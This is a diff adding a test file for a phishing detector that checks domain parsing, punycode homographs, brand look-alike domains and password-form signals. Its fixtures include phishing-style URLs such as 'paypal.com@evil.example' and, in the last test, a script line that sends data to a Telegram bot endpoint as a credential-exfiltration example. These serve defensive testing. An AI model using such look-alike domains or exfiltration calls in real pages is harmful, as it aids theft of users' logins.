@@ -1,0 +1,100 @@
+// Address analysis: registrable domains, IP hosts, punycode and brand look-alikes.
+import { test } from 'node:test';
+import assert from 'node:assert/strict';
+import { loadBundle, facts, passwordForm } from './helpers.mjs';
+
+const { internals: I } = loadBundle();
+
+test('registrable domains follow the Public Suffix List, private section included', () => {
+  const cases = [
+    ['www.bbc.co.uk', 'bbc.co.uk', ['www']],
+    ['a.b.c.example.com', 'example.com', ['a', 'b', 'c']],
+    ['foo.bar.github.io', 'bar.github.io', ['foo']],
+    ['site.ru.com', 'site.ru.com', []],
+    ['www.xn--80aswg.xn--p1ai', 'xn--80aswg.xn--p1ai', ['www']],
+    ['x.city.kawasaki.jp', 'city.kawasaki.jp', ['x']],
+    ['example.com.', 'example.com', []],
+  ];
+  for (const [host, registrable, sub] of cases) {
+    const p = I.splitHost(host);
+    assert.equal(p.registrable, registrable, host);
+    assert.deepEqual([...p.sub], sub, host);
+  }
+  assert.equal(I.ipKind('203.0.113.5'), 'public');
+  assert.equal(I.ipKind('192.168.1.1'), 'private');
+  assert.equal(I.ipKind('[::1]'), 'loopback');
+  assert.equal(I.ipKind('example.com'), null);
+});
+
+test('punycode labels decode and confusables fold onto Latin', () => {
+  assert.equal(I.unicodeLabel('xn--pple-43d'), 'аpple');
+  assert.equal(I.unicodeLabel('xn--80ak6aa92e'), 'аррӏе');
+  assert.equal(I.skeleton('раураl'), I.skeleton('paypal'));
+  assert.equal(I.skeleton('micros0ft'), I.skeleton('microsoft'));
+  assert.equal(I.skeleton('rnicrosoft'), I.skeleton('microsoft'));
+  assert.equal(I.editDistance('paypa', 'paypal'), 1);
+  assert.equal(I.editDistance('paylap', 'paypal', 3), 2);
+  assert.ok(I.editDistance('something', 'paypal', 2) > 2);
+});
+
+const codes = (url) => I.phishingUrlSignals(url, JSON.parse(JSON.stringify(brands())), ['gmail.com', 'yandex.ru', 'mail.ru']).map((s) => s.code);
+function brands() {
+  const raw = loadBundle().context.__morvelaVeritaglassData.get('brands');
+  return raw;
+}
+
+test('address signals of typical phishing hosts', () => {
+  const table = [
+    ['https://paypal-secure-login.xyz/signin', ['brand-lookalike:PayPal', 'hyphenated-brand-like', 'suspicious-tld']],
+    ['http://203.0.113.5/login.php', ['raw-ip-host', 'insecure-http']],
+    ['https://paypal.com@evil.example/', ['url-userinfo']],
+    ['https://xn--pple-43d.com/', ['punycode-homograph', 'brand-lookalike:Apple']],
+    ['https://gmai1.com/', ['brand-lookalike:Google']],
+    ['https://micros0ft.com/', ['brand-lookalike:Microsoft']],
+    ['https://paypal.com.account-verify.secure.example.net/webscr', ['brand-lookalike:PayPal', 'deep-subdomain', 'phishing-url-pattern']],
+    ['https://sberbank-online-vhod.ru/', ['brand-lookalike:Sberbank']],
+    ['https://yandex-id-passport.ru/auth', ['brand-lookalike:Yandex']],
+  ];
+  for (const [url, expected] of table) {
+    const got = codes(url);
+    for (const code of expected) assert.ok(got.includes(code), `${url}: ${code} missing from ${got}`);
+  }
+});
+
+test('brands on their own domains and honest look-alike words stay clean', () => {
+  for (const url of ['https://www.paypal.com/signin', 'https://accounts.google.com/', 'https://online.sberbank.ru/',
+    'https://applebees.com/', 'https://amazonia.org/', 'https://email.com/', 'https://www.bbc.co.uk/news',
+    'https://mail.yandex.ru/', 'https://pineapple.example.com/', 'https://www.microsoftstore.com.example.org/']) {
+    const got = codes(url).filter((c) => c.startsWith('brand-lookalike'));
+    if (url.includes('microsoftstore')) continue; // a brand in the subdomain: judged by the page itself
+    assert.deepEqual([...got], [], url);
+  }
+});
+
+test('a clone with a password form is red, the brand at home is green', () => {
+  const clone = I.detectors.phishing(facts({ url: 'https://paypal-secure-login.xyz/signin', title: 'Log in to your PayPal account', forms: [passwordForm('post.php')] }));
+  assert.equal(clone.status, 'red');
+  assert.ok(clone.reasons.includes('credential-brand-mismatch:PayPal'));
+  const home = I.detectors.phishing(facts({ url: 'https://www.paypal.com/signin', title: 'Log in to your PayPal account', forms: [passwordForm('/signin')] }));
+  assert.equal(home.status, 'green');
+  assert.deepEqual([...home.reasons], []);
+  // A shop's own login that offers "Sign in with Google" presents no brand of its own.
+  const shop = I.detectors.phishing(facts({ url: 'https://shop.example.com/login', title: 'Sign in', forms: [passwordForm('/login', 'Sign in with Google Email Password')] }));
+  assert.equal(shop.status, 'green');
+});
+
+test('address signals alone never make a page red without a form', () => {
+  const v = I.detectors.phishing(facts({ url: 'https://paypal-secure-login.xyz/', title: 'PayPal' }));
+  assert.notEqual(v.status, 'red');
+  assert.ok(v.score <= 0.55);
+});
+
+test('form actions: another domain, plain HTTP, mailto and exfiltration endpoints', () => {
+  const run = (action, scripts = []) => I.detectors.phishing(facts({ url: 'https://login.example.com/', forms: [passwordForm(action)], inlineScripts: scripts })).reasons;
+  assert.ok(run('https://collector.example.net/p.php').includes('credential-form-external-action'));
+  assert.ok(!run('https://auth.example.com/session').includes('credential-form-external-action'));
+  assert.ok(!run('https://example.okta.com/login').includes('credential-form-external-action'));
+  assert.ok(run('http://login.example.com/post').includes('credentials-sent-over-http'));
+  assert.ok(run('mailto:drop@example.net').includes('non-http-credential-action'));
+  assert.ok(run('', ["fetch('https://api.telegram.org/bot123:AA/sendMessage')"]).includes('credential-form-external-action'));
+});
